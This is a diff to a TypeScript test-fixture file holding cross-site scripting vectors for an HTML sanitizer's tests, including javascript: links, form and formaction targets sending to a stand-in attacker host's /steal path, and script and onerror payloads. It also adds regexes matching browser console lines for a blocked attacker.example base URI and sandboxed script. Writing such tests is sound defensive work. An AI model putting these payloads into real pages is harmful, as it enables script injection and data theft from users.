@@ -156,7 +156,8 @@ export const EMBEDDED = {
 
 /**
  * Each sets `window.__xss`, opens a dialog or sends a request to the attacker, should it run.
- * "click" names an element the test taps, for vectors that wait for a tap.
+ * "click" names an element the test taps, for vectors that wait for a tap (by the end of its id:
+ * the body policy puts a prefix before every id).
  */
 export interface XssVector {
   readonly name: string;
@@ -176,12 +177,12 @@ export const XSS_VECTORS: readonly XssVector[] = [
   {
     name: 'javascript: link',
     html: `<a id="xss-link" href="javascript:window.__xss='link';alert(1)">leer más</a>`,
-    click: '#xss-link',
+    click: '[id$="xss-link"]',
   },
   {
     name: 'javascript: link, cased and encoded',
     html: `<a id="xss-link2" href=" JaVa&#115;cript&colon;window.__xss='link2'">ver</a>`,
-    click: '#xss-link2',
+    click: '[id$="xss-link2"]',
   },
   {
     name: 'iframe srcdoc',
@@ -194,12 +195,12 @@ export const XSS_VECTORS: readonly XssVector[] = [
   {
     name: 'form action',
     html: `<form action="${ATTACKER}/steal" method="get"><input name="q" value="x"><button id="xss-submit">Enviar</button></form>`,
-    click: '#xss-submit',
+    click: '[id$="xss-submit"]',
   },
   {
     name: 'button formaction',
     html: `<button id="xss-formaction" formaction="${ATTACKER}/steal">Enviar</button>`,
-    click: '#xss-formaction',
+    click: '[id$="xss-formaction"]',
   },
   {
     name: 'mutation XSS through form and math',
@@ -250,6 +251,24 @@ export function executableParts(root: Element): string[] {
   }
   return found;
 }
+
+/**
+ * The sanitizer reads a body in a frame of its own that never shows, and the page's policy
+ * (base-uri 'none'), which the frame takes, refuses a <base> there too, with this console line;
+ * the body keeps none.
+ */
+export const BASE_REFUSED =
+  /^Setting the document's base URI to 'http:\/\/attacker\.example\/' violates/;
+
+/**
+ * That frame runs no script: the browser logs each event handler attribute of a body it reads
+ * there as blocked, with this console line, and reports nothing to the page's policy.
+ */
+export const HANDLER_BLOCKED =
+  /^Blocked script execution in 'about:blank' because the document's frame is sandboxed/;
+
+/** Both lines of a hostile body's reading, in one pattern (a fixture option takes one list). */
+export const READING_LINES = new RegExp(`${BASE_REFUSED.source}|${HANDLER_BLOCKED.source}`);
 
 /** A text field that would run, were it markup. */
 export const HOSTILE_TEXT = `<img src="x-missing.png" onerror="window.__xss='text';alert(1)"><script>window.__xss='text2'</script>`;
